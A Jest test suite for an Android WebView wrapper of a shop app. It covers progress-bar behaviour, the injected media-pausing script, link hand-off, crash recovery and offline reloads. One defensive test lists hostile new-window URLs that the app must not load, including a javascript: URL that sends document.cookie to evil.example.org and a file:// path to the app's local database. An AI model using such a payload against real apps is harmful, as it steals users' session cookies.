import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { AppState, BackHandler, Linking } from 'react-native';

import { homeUrl, shopHost } from '../links/hosts';
import { VelmoraApp } from '../main';
import { webViewSettings } from './webViewSettings';
import { renderCapturingBack } from '../testing/backPress';
import { makeScreen } from '../testing/fakes';
import { started } from '../testing/nativeLinking';
import { reportConnection } from '../testing/nativeNetInfo';
import { askShouldStart, dispatchCommand, newTouch, withNativeInstances } from '../testing/nativeWebView';
import { commands, fire, nativeView, openWindow } from '../testing/renderedWebView';
import { velmoraColors } from '../theme/colors';

import { AndroidWebView } from './AndroidWebView';

jest.mock('react-native-webview/lib/NativeRNCWebViewModule', () => jest.requireActual('../testing/nativeWebView').nativeModuleStub);
jest.mock('react-native/Libraries/ReactNative/RendererProxy', () =>
  jest.requireActual('../testing/nativeWebView').rendererProxyStub(),
);

const shop = `https://${shopHost}`;
const openURL = jest.mocked(Linking.openURL);
const canOpenURL = jest.mocked(Linking.canOpenURL);


function progressBar() {
  return screen.queryByTestId('progress-bar');
}

let debug: jest.SpyInstance;
beforeEach(() => {
  debug = jest.spyOn(console, 'debug').mockImplementation(() => undefined);
  dispatchCommand.mockClear();
  openURL.mockReset().mockResolvedValue(true);
  canOpenURL.mockClear();
});
afterEach(() => debug.mockRestore());

const lines = () => debug.mock.calls.map(([line]) => line as string);

describe('the shop screen over the real web view library', () => {
  it('opens the home page under a running bar and keeps one native view while the bar follows a load', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    const view = nativeView();
    expect(view.props.newSource).toEqual({ uri: homeUrl });
    expect(homeUrl).toBe(`https://${shopHost}`);
    expect(progressBar()?.props.accessibilityState).toEqual({ busy: true });

    fire('onLoadingStart', { url: `${shop}/`, loading: true });
    fire('onLoadingProgress', { url: `${shop}/`, progress: 0.37 });
    expect(progressBar()?.props.accessibilityValue).toEqual({ min: 0, max: 100, now: 37 });
    fire('onLoadingFinish', { url: `${shop}/` });
    expect(progressBar()).toBeNull();
    fire('onLoadingStart', { url: `${shop}/#reviews`, loading: false });
    expect(progressBar()).toBeNull();

    expect(nativeView()).toBe(view);
    expect(nativeView().props.newSource).toEqual({ uri: homeUrl });
    expect(commands()).toEqual([]);
  });

  type Step = ['start', string, boolean] | ['progress', number] | ['finish', string] | ['ask', string] | ['back'];
  const page = (path: string) => `${shop}${path}`;
  const loaded: Step[] = [['start', page('/'), true], ['progress', 0.6], ['finish', page('/')]];
  const loading: Step[] = [['start', page('/'), true], ['progress', 0.6]];
  async function play(steps: Step[], press: () => unknown) {
    for (const step of steps) {
      if (step[0] === 'start') fire('onLoadingStart', { url: step[1], loading: step[2], canGoBack: true });
      else if (step[0] === 'progress') fire('onLoadingProgress', { url: page('/'), progress: step[1], canGoBack: true });
      else if (step[0] === 'finish') fire('onLoadingFinish', { url: step[1], canGoBack: true });
      else if (step[0] === 'ask') askShouldStart(nativeView(), step[1]);
      else await act(async () => void press());
    }
  }
  it.each<[string, Step[], 'hidden' | 'running' | number]>([
    ['a fragment change after the load', [...loaded, ['start', page('/#reviews'), false]], 'hidden'],
    ['a fragment change during the load', [...loading, ['start', page('/#reviews'), true]], 60],
    ['replaceState during the load', [...loading, ['start', page('/?tab=new'), true]], 60],
    ['pushState during the load', [...loading, ['start', page('/sale'), true]], 60],
    ['pushState after the load', [...loaded, ['start', page('/sale'), false]], 'hidden'],
    ['a link to a new page during the load', [...loading, ['ask', page('/about')], ['start', page('/about'), true]], 'running'],
    ['a redirect during the load', [...loading, ['ask', page('/old')], ['ask', page('/new')], ['start', page('/new'), true]], 'running'],
    ['back during the load', [...loading, ['back'], ['start', page('/before'), true]], 'running'],
    ['a form posted after the load', [...loaded, ['start', page('/thanks'), true]], 'running'],
    ['a cancelled tel: link during the load', [...loading, ['ask', 'tel:1'], ['start', page('/?x'), true]], 60],
    // The engine loads again after its finish (a frame added late) and the page changes its URL:
    // no page-finished follows, only progress reaching 100.
    ['pushState while a late frame loads', [...loaded, ['progress', 0.8], ['start', page('/sale'), true], ['progress', 1]], 'hidden'],
    [
      'a cancelled redirect, then pushState while a late frame loads',
      [...loaded, ['ask', page('/go/whatsapp')], ['ask', 'https://wa.me/15550100200'], ['finish', 'https://wa.me/15550100200'],
        ['progress', 0.8], ['start', page('/?tab=new'), true], ['progress', 1]],
      'hidden',
    ],
    ['a new page at 100 before its finish', [...loaded, ['ask', page('/about')], ['start', page('/about'), true], ['progress', 1]], 100],
  ])('the bar after %s', async (_name, steps, bar) => {
    const press = renderCapturingBack(() => render(<VelmoraApp />, withNativeInstances));
    await started();
    await play(steps, press);
    const shown = progressBar();
    const state = shown === null ? 'hidden' : shown.props.accessibilityValue?.now ?? 'running';
    expect(state).toBe(bar);
  });

  describe('the script every page gets, run against a fake document', () => {
    interface Media {
      pause: jest.Mock;
      play: jest.Mock;
    }
    interface Frame {
      contentDocument: FakeDocument | null;
    }
    type Listener = (event: { type: string; target?: unknown }) => void;
    interface FakeDocument {
      visibilityState: 'visible' | 'hidden';
      listeners: { type: string; listener: Listener; capture: boolean }[];
      querySelectorAll(selector: string): readonly unknown[];
    }
    const newMedia = (): Media => ({ pause: jest.fn(), play: jest.fn() });
    function fakeDocument(media: Media[], frames: Frame[] = []): FakeDocument {
      const listeners: FakeDocument['listeners'] = [];
      return {
        visibilityState: 'visible',
        listeners,
        addEventListener: (type: string, listener: Listener, capture?: boolean) => listeners.push({ type, listener, capture: capture === true }),
        querySelectorAll: (selector: string) => (selector.includes('video') ? media : selector.includes('iframe') ? frames : []),
      } as FakeDocument;
    }
    /** `play` and `load` do not bubble: a document sees its elements' ones only in the capture phase. */
    function dispatch(document: FakeDocument, type: string, target?: unknown) {
      const bubbles = type === 'visibilitychange';
      for (const { type: listening, listener, capture } of [...document.listeners]) {
        if (listening === type && (capture || bubbles)) listener({ type, target });
      }
    }
    /** Runs the script as the library does on Android: wrapped in a function, in the page's main frame. */
    async function pageScript(): Promise<(document: FakeDocument) => void> {
      render(<VelmoraApp />, withNativeInstances);
      await started();
      const { injectedJavaScript, injectedJavaScriptBeforeContentLoaded } = nativeView().props as Record<string, string>;
      expect(injectedJavaScriptBeforeContentLoaded).toBe(injectedJavaScript);
      return (document) => new Function('document', `(function() {\n${injectedJavaScript};\n})();`)(document);
    }
    const pauses = (media: Media[]) => media.map((item) => item.pause.mock.calls.length);

    it('pauses the page’s media and its own frames’ when the app goes to the background, and resumes nothing', async () => {
      const framed = [newMedia()];
      const frame = fakeDocument(framed);
      const media = [newMedia(), newMedia()];
      const document = fakeDocument(media, [{ contentDocument: frame }, { contentDocument: null }]);
      const run = await pageScript();
      run(document);
      run(document);
      expect(document.listeners.filter(({ type }) => type === 'visibilitychange')).toHaveLength(1);
      dispatch(document, 'visibilitychange');
      expect(pauses([...media, ...framed])).toEqual([0, 0, 0]);
      document.visibilityState = 'hidden';
      dispatch(document, 'visibilitychange');
      document.visibilityState = 'visible';
      dispatch(document, 'visibilitychange');
      expect(pauses([...media, ...framed])).toEqual([1, 1, 1]);
      expect([...media, ...framed].some((item) => item.play.mock.calls.length > 0)).toBe(false);
    });

    it('pauses at once when the page is already hidden as the script runs', async () => {
      const framed = [newMedia()];
      const media = [newMedia()];
      const document = fakeDocument(media, [{ contentDocument: fakeDocument(framed) }]);
      document.visibilityState = 'hidden';
      (await pageScript())(document);
      expect(pauses([...media, ...framed])).toEqual([1, 1]);
    });

    it('pauses media that starts while hidden, in the page and in its own frames, also frames loaded later', async () => {
      const [inPage, inFrame, inLaterFrame] = [newMedia(), newMedia(), newMedia()];
      const frame = fakeDocument([inFrame]);
      const later = fakeDocument([inLaterFrame]);
      const document = fakeDocument([inPage], [{ contentDocument: frame }]);
      (await pageScript())(document);
      dispatch(document, 'load', { contentDocument: later });
      const playAll = () => {
        dispatch(document, 'play', inPage);
        dispatch(frame, 'play', inFrame);
        dispatch(later, 'play', inLaterFrame);
      };
      playAll();
      expect(pauses([inPage, inFrame, inLaterFrame])).toEqual([0, 0, 0]);
      document.visibilityState = 'hidden';
      playAll();
      expect(pauses([inPage, inFrame, inLaterFrame])).toEqual([1, 1, 1]);
    });

    it('pauses the media of a frame that loads while hidden', async () => {
      const inFrame = newMedia();
      const document = fakeDocument([]);
      (await pageScript())(document);
      document.visibilityState = 'hidden';
      dispatch(document, 'load', { contentDocument: fakeDocument([inFrame]) });
      dispatch(document, 'load', { src: 'an image' });
      expect(pauses([inFrame])).toEqual([1]);
    });
  });

  it('lets a page’s video go fullscreen, which the library leaves off unless asked', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    expect(nativeView().props.allowsFullscreenVideo).toBe(true);
  });

  it('leaves a failed load to the engine’s own error page and logs its description', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    fire('onLoadingFinish', { url: shop });
    const error = fire('onLoadingError', { url: shop, code: -2, description: 'net::ERR_INTERNET_DISCONNECTED' });
    expect(error.isDefaultPrevented()).toBe(true);
    expect(screen.queryByText('Error loading page')).toBeNull();
    expect(lines()).toEqual(['net::ERR_INTERNET_DISCONNECTED']);
  });

  it('remembers a products list from every event that reports it', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    const url = `${shop}/products?page=2`;
    fire('onLoadingStart', { url, loading: true });
    fire('onLoadingFinish', { url });
    fire('onLoadingStart', { url, loading: false });
    expect(lines()).toEqual(Array(4).fill(`Products URL saved: ${url}`));
  });

  it('answers the engine at once, keeping shop links, loading http ones over https and handing the others out', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    const view = nativeView();
    expect(askShouldStart(view, `${shop}/products/7`)).toBe(true);
    expect(askShouldStart(view, 'tel:+15550100200')).toBe(false);
    expect(askShouldStart(view, 'https://api.whatsapp.com/send?phone=15550100200')).toBe(false);
    expect(askShouldStart(view, 'HTTPS://Other.Example/x')).toBe(false);
    expect(askShouldStart(view, 'intent://x#Intent;end')).toBe(false);
    expect(askShouldStart(view, `http://${shopHost}/cart`)).toBe(false);
    expect(commands()).toEqual([]);
    await act(async () => undefined);
    expect(openURL.mock.calls).toEqual([['tel:+15550100200'], ['whatsapp://send?phone=15550100200'], ['https://other.example/x']]);
    expect(canOpenURL).not.toHaveBeenCalled();
    expect(commands()).toEqual([['loadUrl', `${shop}/cart`]]);
  });

  it('logs a link no app takes, as Linking reports it', async () => {
    openURL.mockRejectedValue(new Error('Could not open URL \'tel:1\': No Activity found to handle Intent'));
    render(<VelmoraApp />, withNativeInstances);
    await started();
    expect(askShouldStart(nativeView(), 'tel:1')).toBe(false);
    await act(async () => undefined);
    expect(lines()).toEqual(["External link error: Error: Could not open URL 'tel:1': No Activity found to handle Intent"]);
  });

  it('cancels a navigation whose decision throws, with one line on the debug log', () => {
    const handlers = {
      ...makeScreen().state.handlers,
      decideNavigationAtOnce: () => {
        throw new Error('decision failed');
      },
    };
    render(<AndroidWebView initialRequest={{ url: homeUrl }} settings={webViewSettings} handlers={handlers} />, withNativeInstances);
    expect(askShouldStart(nativeView(), 'https://other.example/')).toBe(false);
    expect(lines()).toEqual(['Navigation decision error: Error: decision failed']);
  });

  it('logs a new window whose load fails on the debug log, not as a warning', async () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    // Without a native instance the load has no view to go to.
    render(<VelmoraApp />);
    await started();
    await openWindow({ targetUrl: `${shop}/sale` });
    expect(lines()).toEqual(['New window request failed: Error: The web view is no longer shown']);
    expect(warn).not.toHaveBeenCalled();
    warn.mockRestore();
  });

  it('loads a shop page a page opens as a new window in the same view', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    const view = nativeView();
    await openWindow({ targetUrl: `${shop}/sale` });
    expect(commands()).toEqual([['loadUrl', `${shop}/sale`]]);
    expect(nativeView()).toBe(view);
  });

  it.each([
    // A page of the shop's host on another scheme loads nothing: a javascript: one would run in the page shown.
    [`javascript://${shopHost}/%0Afetch('//evil.example.org/?'+document.cookie)`, []],
    [`file://${shopHost}/data/data/app/databases/RKStorage`, []],
    [`content://${shopHost}/downloads/1`, []],
    [`ftp://${shopHost}/file`, []],
    [`http://${shopHost}/sale`, [['loadUrl', `${shop}/sale`]]],
    [`HTTPS://${shopHost.toUpperCase()}/Sale`, [['loadUrl', `${shop}/Sale`]]],
  ])('loads a new window to %s only as the app loads a page itself: %j', async (targetUrl, loaded) => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    await openWindow({ targetUrl, isUserGesture: true });
    expect(commands()).toEqual(loaded);
    expect(openURL).not.toHaveBeenCalled();
  });

  it('hands nothing out from a window opened without a gesture, with one line each, but loads a shop page', async () => {
    render(<VelmoraApp />, withNativeInstances);
    await started();
    for (const targetUrl of ['tel:+15550100200', 'https://other.example/win', 'https://wa.me/15550100200']) await openWindow({ targetUrl, isUserGesture: false });
    // The library as published says nothing of a gesture: no hand-off either.
    await openWindow({ targetUrl: 'mailto:a@b.example' });
    await openWindow({ targetUrl: `${shop}/sale`, isUserGesture: false });
    expect(openURL).not.toHaveBeenCalled();
    expect(commands()).toEqual([['loadUrl', `${shop}/sale`]]);
    expect(lines()).toEqual(
      ['tel:+15550100200', 'https://other.example/win', 'https://wa.me/15550100200', 'mailto:a@b.example'].map(
        (url) => `New window without a tap not handed out: ${url}`,
      ),
    );
    // The same links from a tap go out.
    await openWindow({ targetUrl: 'tel:+15550100200', isUserGesture: true, ...newTouch() });
    expect(openURL.mock.calls).toEqual([['tel:+15550100200']]);
  });

  it.each([
    ['a product page loads the remembered list', `${shop}/products/42`, true, [['loadUrl', `${shop}/products?page=2`]]],
    ['a page with history goes back', `${shop}/about`, true, [['goBack']]],
  ])('hardware back on %s', async (_name, url, canGoBack, expected) => {
    const press = renderCapturingBack(() => render(<VelmoraApp />, withNativeInstances));
    await started();
    fire('onLoadingFinish', { url: `${shop}/products?page=2` });
    fire('onLoadingStart', { url, loading: true, canGoBack });
    let handled: unknown;
    await act(async () => {
      handled = press();
    });
    expect(handled).toBe(true);
    expect(commands()).toEqual(expected);
  });

  // The engine's page-finished for a navigation it aborted carries that navigation's URL, and no
  // history update follows: the view still shows the product page.
  it.each<[string, Step[]]>([
    ['a shop link whose redirect to WhatsApp was cancelled', [['ask', page('/go/whatsapp')], ['ask', 'https://wa.me/15550100200'], ['finish', 'https://wa.me/15550100200']]],
    ['a shop link whose redirect to another site was cancelled', [['ask', page('/partner')], ['ask', 'https://other.example/x'], ['finish', 'https://other.example/x']]],
    ['a shop link answered with 204', [['ask', page('/track?id=1')], ['finish', page('/track?id=1')]]],
    ['a navigation replaced by a fragment change', [['ask', page('/about')], ['start', page('/products/42#reviews'), false], ['finish', page('/about')]]],
  ])('back on a product page after an aborted finish (%s) loads the products list', async (_name, steps) => {
    const press = renderCapturingBack(() => render(<VelmoraApp />, withNativeInstances));
    await started();
    await play([['start', page('/products?page=2'), true], ['finish', page('/products?page=2')]], press);
    await play([['ask', page('/products/42')], ['start', page('/products/42'), true], ['finish', page('/products/42')], ...steps], press);
    dispatchCommand.mockClear();
    await play([['back']], press);
    expect(commands()).toEqual([['loadUrl', page('/products?page=2')]]);
  });

  describe('a view whose renderer is gone', () => {
    // Each host view's instance names its library view, so a command shows which view it went to.
    const namedInstances = {
      createNodeMock: (element: { props: unknown }) => ({
        messagingModuleName: (element.props as Record<string, unknown>).messagingModuleName,
      }),
    };
    const commandTargets = () => dispatchCommand.mock.calls.map(([instance]) => (instance as { messagingModuleName: unknown }).messagingModuleName);
    let now: jest.SpyInstance;
    beforeEach(() => (now = jest.spyOn(Date, 'now')));
    afterEach(() => now.mockRestore());

    // The event carries the engine's URL for the view, which can be a navigation not yet committed.
    function renderGone(at: number) {
      now.mockReturnValue(at);
      fire('onRenderProcessGone', { url: page('/pending'), didCrash: false });
    }

    it('is replaced by a fresh one on the last page, under a running bar, which back then steers', async () => {
      const press = renderCapturingBack(() => render(<VelmoraApp />, namedInstances));
      await started();
      await play([['start', page('/products?page=2'), true], ['finish', page('/products?page=2')]], press);
      await play([['ask', page('/products/42')], ['start', page('/products/42'), true], ['finish', page('/products/42')]], press);
      // A finish of an aborted navigation is not a page the view shows.
      await play([['ask', page('/track')], ['finish', page('/track')]], press);
      const dead = nativeView().props;
      debug.mockClear();
      renderGone(1_000);

      const fresh = nativeView();
      expect(fresh.props.messagingModuleName).not.toBe(dead.messagingModuleName);
      expect(fresh.props.newSource).toEqual({ uri: page('/products/42') });
      // The same settings: every prop but the page and the library's name for the view.
      const settings = (props: object) =>
        JSON.stringify(props, (key, value: unknown) => (['newSource', 'source', 'messagingModuleName'].includes(key) ? undefined : value));
      expect(settings(fresh.props)).toBe(settings(dead));
      expect(progressBar()?.props.accessibilityState).toEqual({ busy: true });
      expect(progressBar()?.props.accessibilityValue?.now).toBeUndefined();
      expect(lines()).toEqual([`Web view renderer gone, loading: ${page('/products/42')}`]);

      fire('onLoadingStart', { url: page('/products/42'), loading: true, canGoBack: false });
      fire('onLoadingFinish', { url: page('/products/42') });
      expect(progressBar()).toBeNull();
      dispatchCommand.mockClear();
      await play([['back']], press);
      expect(commands()).toEqual([['loadUrl', page('/products?page=2')]]);
      expect(commandTargets()).toEqual([fresh.props.messagingModuleName]);
      expect(askShouldStart(fresh, 'tel:1')).toBe(false);
    });

    it.each<[string, number[], (string | undefined)[]]>([
      ['dies again soon: home, then no view', [0, 10_000, 25_000], [page('/about'), homeUrl, undefined]],
      ['dies again after a while: the last page each time', [0, 30_000, 70_000], [page('/about'), page('/about'), page('/about')]],
      ['dies soon after a late recovery: home', [0, 60_000, 65_000], [page('/about'), page('/about'), homeUrl]],
    ])('%s', async (_name, deaths, loads) => {
      render(<VelmoraApp />, withNativeInstances);
      await started();
      const loaded = deaths.map((at) => {
        fire('onLoadingStart', { url: page('/about'), loading: true });
        renderGone(at);
        return screen.queryByTestId('renderer-lost') ? undefined : (nativeView().props.newSource as { uri: string }).uri;
      });
      expect(loaded).toEqual(loads);
      expect(lines().filter((line) => line.startsWith('Web view renderer gone'))).toEqual(
        loads.map((load) => (load ? `Web view renderer gone, loading: ${load}` : `Web view renderer gone again, view left: ${page('/about')}`)),
      );
    });

    it('loads the home page when the last page is one the view does not keep (a form posted to another host)', async () => {
      render(<VelmoraApp />, withNativeInstances);
      await started();
      fire('onLoadingStart', { url: 'https://other.example/pay', loading: true });
      renderGone(0);
      expect(nativeView().props.newSource).toEqual({ uri: homeUrl });
    });

    it('after the last loss, shows in its place a short message whose one button makes a fresh view on the home page', async () => {
      const press = renderCapturingBack(() => render(<VelmoraApp />, namedInstances));
      await started();
      const names: unknown[] = [];
      for (const at of [0, 10_000, 25_000]) {
        fire('onLoadingStart', { url: page('/about'), loading: true, canGoBack: true });
        names.push(nativeView().props.messagingModuleName);
        renderGone(at);
      }
      expect(screen.UNSAFE_root.findAll((node: { type: unknown }) => node.type === 'RNCWebView')).toEqual([]);
      expect(progressBar()).toBeNull();
      // All there is on the screen: the message and the one button.
      expect(screen.getAllByText(/./).map((text) => text.props.children)).toEqual(['The shop could not be shown.', 'Open the home page']);
      const notice = screen.getByTestId('renderer-lost');
      const [button, ...others] = screen.getAllByRole('button');
      expect(others).toEqual([]);
      expect(notice).toHaveStyle({ backgroundColor: velmoraColors.background });
      expect(button).toHaveStyle({ backgroundColor: velmoraColors.primary });
      expect(screen.getByText('Open the home page')).toHaveStyle({ color: velmoraColors.onPrimary });
      // The dead view had history, but there is none to walk: back closes the app.
      const exit = jest.spyOn(BackHandler, 'exitApp').mockImplementation(() => undefined);
      try {
        await play([['back']], press);
        expect(exit).toHaveBeenCalledTimes(1);
      } finally {
        exit.mockRestore();
      }

      fireEvent.press(button!);
      expect(screen.queryByTestId('renderer-lost')).toBeNull();
      const fresh = nativeView();
      expect(names).not.toContain(fresh.props.messagingModuleName);
      expect(fresh.props.newSource).toEqual({ uri: homeUrl });
      expect(progressBar()?.props.accessibilityState).toEqual({ busy: true });
      fire('onLoadingStart', { url: page('/products/42'), loading: true, canGoBack: true });
      dispatchCommand.mockClear();
      await play([['back']], press);
      expect(commandTargets()).toEqual([fresh.props.messagingModuleName]);
    });

    it('falls back to the home page, not the page it was started on, for a view opened by a link', () => {
      const started = page('/products/42');
      render(<AndroidWebView initialRequest={{ url: started }} settings={webViewSettings} handlers={makeScreen().state.handlers} />, withNativeInstances);
      fire('onLoadingStart', { url: started, loading: true });
      renderGone(0);
      expect(nativeView().props.newSource).toEqual({ uri: started });
      fire('onLoadingStart', { url: started, loading: true });
      renderGone(10_000);
      expect(nativeView().props.newSource).toEqual({ uri: homeUrl });
    });
  });

  describe('a page that failed to load', () => {
    type Road = ['fail', string] | ['page', string] | ['net', boolean, boolean] | ['app', 'active' | 'background'] | ['back'];
    const failed = page('/products?page=2');
    const offline: Road = ['net', false, false];
    const online: Road = ['net', true, true];
    // Every listener the app registered: the screen's (the saved place) and the web view's.
    const appStateListeners = () => jest.mocked(AppState.addEventListener).mock.calls.map(([, listener]) => listener);

    it.each<[string, Road[], unknown[][]]>([
      ['is loaded again when the connection comes back', [['fail', failed], offline, online], [['loadUrl', failed]]],
      ['is loaded again when a network comes up, and again when it is checked', [['fail', failed], offline, ['net', true, false], ['fail', failed], online], [['loadUrl', failed], ['loadUrl', failed]]],
      ['fails again and waits for the next return', [['fail', failed], offline, online, ['fail', failed], ['app', 'background'], ['app', 'active']], [['loadUrl', failed], ['loadUrl', failed]]],
      ['is loaded again when the app returns to the foreground', [['fail', failed], ['app', 'background'], ['app', 'active']], [['loadUrl', failed]]],
      ['is not loaded when the app leaves the foreground', [['fail', failed], ['app', 'background']], []],
      ['is loaded once for one return', [['fail', failed], ['app', 'background'], ['app', 'active'], online, ['app', 'background'], ['app', 'active']], [['loadUrl', failed]]],
      ['is forgotten once another page starts', [['fail', failed], ['page', page('/')], offline, online, ['app', 'background'], ['app', 'active']], []],
      ['is forgotten once back leaves it', [['page', page('/')], ['fail', failed], ['back'], offline, online, ['app', 'background'], ['app', 'active']], [['goBack']]],
      ['does not make a page that loaded load again', [['page', failed], offline, online, ['app', 'background'], ['app', 'active']], []],
      // The app loads only what its link rules keep, as it writes it.
      ['is loaded over https when it was an http shop page', [['fail', `http://${shopHost}/cart`], offline, online], [['loadUrl', `${shop}/cart`]]],
      ['is left alone when the view does not keep it (a form posted to another host)', [['fail', 'https://other.example/pay'], offline, online], []],
    ])('%s', async (_name, roads, expected) => {
      // NetInfo takes the system's check of the network, and never makes requests of its own.
      const requests = jest.spyOn(globalThis, 'fetch').mockRejectedValue(new Error('no network in tests'));
      jest.mocked(AppState.addEventListener).mockClear();
      const press = renderCapturingBack(() => render(<VelmoraApp />, withNativeInstances));
      await started();
      for (const road of roads) {
        if (road[0] === 'fail') {
          // As the library reports a failed load: a finish, then the error.
          fire('onLoadingFinish', { url: road[1], canGoBack: true });
          fire('onLoadingError', { url: road[1], code: -2, description: 'net::ERR_INTERNET_DISCONNECTED', canGoBack: true });
          // The engine's error page commits for the failed URL, once the library counts the load failed.
          fire('onLoadingStart', { url: road[1], loading: false, canGoBack: true });
        } else if (road[0] === 'page') {
          fire('onLoadingStart', { url: road[1], loading: true, canGoBack: true });
          fire('onLoadingFinish', { url: road[1], canGoBack: true });
        } else if (road[0] === 'net') {
          act(() => reportConnection(road[1], road[2]));
        } else if (road[0] === 'app') {
          const state = road[1];
          act(() => {
            for (const listener of appStateListeners()) listener(state);
          });
        } else {
          await act(async () => void press());
        }
        await act(async () => undefined);
      }
      expect(commands()).toEqual(expected);
      expect(requests).not.toHaveBeenCalled();
      requests.mockRestore();
    });
  });
});
